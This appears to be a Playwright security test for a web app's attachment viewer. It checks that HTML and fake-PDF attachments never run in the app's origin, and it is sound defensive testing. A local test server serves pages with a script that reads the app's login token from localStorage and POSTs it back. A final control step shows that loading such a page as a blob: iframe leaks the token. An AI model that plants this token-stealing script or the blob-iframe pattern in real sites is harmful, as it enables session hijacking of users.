import { createServer, type IncomingHttpHeaders } from 'node:http'
import type { AddressInfo } from 'node:net'
import { test, expect, openList } from './list-host/fixture'
import { fileBox } from '../server/seed/files'

interface Report {
  origin: string
  token: string | null
}

/**
 * A file server of another origin that allows any origin (CORS *) and answers every path with a page
 * that looks for the app's login token and reports what it found back to this server.
 */
async function otherOrigin() {
  const reports: Report[] = []
  const asked: { path: string; headers: IncomingHttpHeaders }[] = []
  const server = createServer((req, res) => {
    res.setHeader('access-control-allow-origin', '*')
    if (req.method === 'POST' && req.url === '/report') {
      let body = ''
      req.on('data', (chunk: Buffer) => (body += chunk.toString()))
      req.on('end', () => {
        reports.push(JSON.parse(body) as Report)
        res.end()
      })
      return
    }
    if (req.url?.startsWith('/leak')) asked.push({ path: req.url, headers: req.headers })
    res.setHeader('content-type', 'text/html; charset=utf-8')
    res.end(`<!doctype html><meta charset="utf-8"><title>外来附件</title><p>外来附件</p>
<script>
var found = null
try { found = localStorage.getItem('token') } catch (e) { found = null }
fetch('${url}/report', { method: 'POST', mode: 'no-cors', body: JSON.stringify({ origin: self.origin, token: found }) })
</script>`)
  })
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
  const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`
  return { url, reports, asked, close: () => new Promise<void>((resolve) => server.close(() => resolve())) }
}

// The app's own handling must keep attachments out of its origin whatever policy the front sends, and the
// control at the end fetches across origins as the app once did, which the front's policy would block.
test.use({ bypassCSP: true })

test('attachments are read, downloaded and opened without ever running as the app', async ({ page, host }) => {
  const other = await otherOrigin()
  const annexes = fileBox(host.stand.db).demoAnnexes
  annexes.splice(3, annexes.length, `${other.url}/leak.html`, `${other.url}/leak.pdf`)
  // the stand-in's own hostile page reports to /api/files/report beside it
  const ownReports: string[] = []
  const fetched: { path: string; headers: Record<string, string> }[] = []
  page.context().on('request', (r) => {
    const path = new URL(r.url()).pathname
    if (path.endsWith('/files/report')) ownReports.push(r.postData() ?? '')
    if (r.resourceType() === 'fetch' && /\.pdf$/.test(path)) void r.allHeaders().then((headers) => fetched.push({ path, headers }))
  })

  const demo = await openList(page, host)
  const token = await page.evaluate(() => localStorage.getItem('token'))
  expect(token).toBeTruthy()
  const card = (id: number) => demo.locator(`article.demo-card[data-id="${id}"]`)
  const preview = (name: string) => page.getByRole('dialog', { name })

  // an ordinary drawing: a PDF glyph and its decoded name, drawn in the app
  await expect(card(3001).getByRole('link', { name: '工艺图纸 A-01.pdf' })).toBeVisible()
  await page.screenshot({ path: 'test-results/attachments-card.png' })
  await card(3001).getByRole('link', { name: '工艺图纸 A-01.pdf' }).click()
  await expect(preview('工艺图纸 A-01.pdf').getByText('共 1 页')).toBeVisible()
  await preview('工艺图纸 A-01.pdf').getByRole('button', { name: '关闭预览' }).click()

  // a page of the app's own origin named with a ".pdf" query is a page: the browser saves it
  let saved = page.waitForEvent('download')
  await card(3002).getByRole('link', { name: 'inspection-report.html' }).click()
  expect((await saved).suggestedFilename()).toBe('inspection-report.html')
  await expect(preview('inspection-report.html')).toHaveCount(0)

  // a page of the app's own origin under a ".pdf" name is read as data, is no PDF, and is saved, not shown
  await card(3003).getByRole('link', { name: 'inspection-report.pdf' }).click()
  await expect(preview('inspection-report.pdf').getByText('无法预览此文件')).toBeVisible()
  await page.screenshot({ path: 'test-results/attachments-preview.png' })
  saved = page.waitForEvent('download')
  await preview('inspection-report.pdf').getByRole('button', { name: '下载文件' }).click()
  expect((await saved).suggestedFilename()).toBe('inspection-report.pdf')
  await preview('inspection-report.pdf').getByRole('button', { name: '关闭预览' }).click()

  // a page of another origin opens outside the app, in that origin, with that origin's empty storage
  let opened = page.context().waitForEvent('page')
  await card(3004).getByRole('link', { name: 'leak.html' }).click()
  let outside = await opened
  await expect.poll(() => other.reports).toEqual([{ origin: other.url, token: null }])
  expect(outside.url()).toBe(`${other.url}/leak.html`)
  await outside.close()

  // a page of another origin under a ".pdf" name: read as data, no PDF, and opened outside the app on a tap
  await card(3005).getByRole('link', { name: 'leak.pdf' }).click()
  await expect(preview('leak.pdf').getByText('无法预览此文件')).toBeVisible()
  opened = page.context().waitForEvent('page')
  await preview('leak.pdf').getByRole('button', { name: '下载文件' }).click()
  outside = await opened
  await expect.poll(() => other.reports).toHaveLength(2)
  await outside.close()
  await preview('leak.pdf').getByRole('button', { name: '关闭预览' }).click()

  await page.waitForTimeout(1000)
  expect(ownReports).toEqual([])
  expect(other.reports).toEqual([
    { origin: other.url, token: null },
    { origin: other.url, token: null },
  ])
  // the app read the files as data, with no login, cookie or referrer; only the browser, outside the app, loaded pages
  expect(other.asked.map((a) => [a.path, a.headers['sec-fetch-dest']])).toEqual([
    ['/leak.html', 'document'],
    ['/leak.pdf', 'empty'],
    ['/leak.pdf', 'document'],
  ])
  expect(fetched.map((f) => f.path)).toEqual([`/api/files/${encodeURIComponent('工艺图纸 A-01.pdf')}`, '/api/files/inspection-report.pdf', '/leak.pdf'])
  for (const { headers } of [...fetched, ...other.asked.filter((a) => a.headers['sec-fetch-dest'] === 'empty')]) {
    for (const name of ['authorization', 'region', 'cookie', 'referer']) expect(headers).not.toHaveProperty(name)
  }
  expect(page.frames()).toHaveLength(1)
  expect(page.context().pages()).toHaveLength(1)

  // the probe itself works: fetched into a blob: address, as the app once did, the page finds the token
  await page.evaluate(async (address) => {
    const blob = await (await fetch(address)).blob()
    const frame = document.createElement('iframe')
    frame.src = URL.createObjectURL(blob)
    document.body.append(frame)
  }, `${other.url}/leak.html`)
  await expect.poll(() => other.reports.at(-1)).toEqual({ origin: new URL(host.url).origin, token })
  await other.close()
})
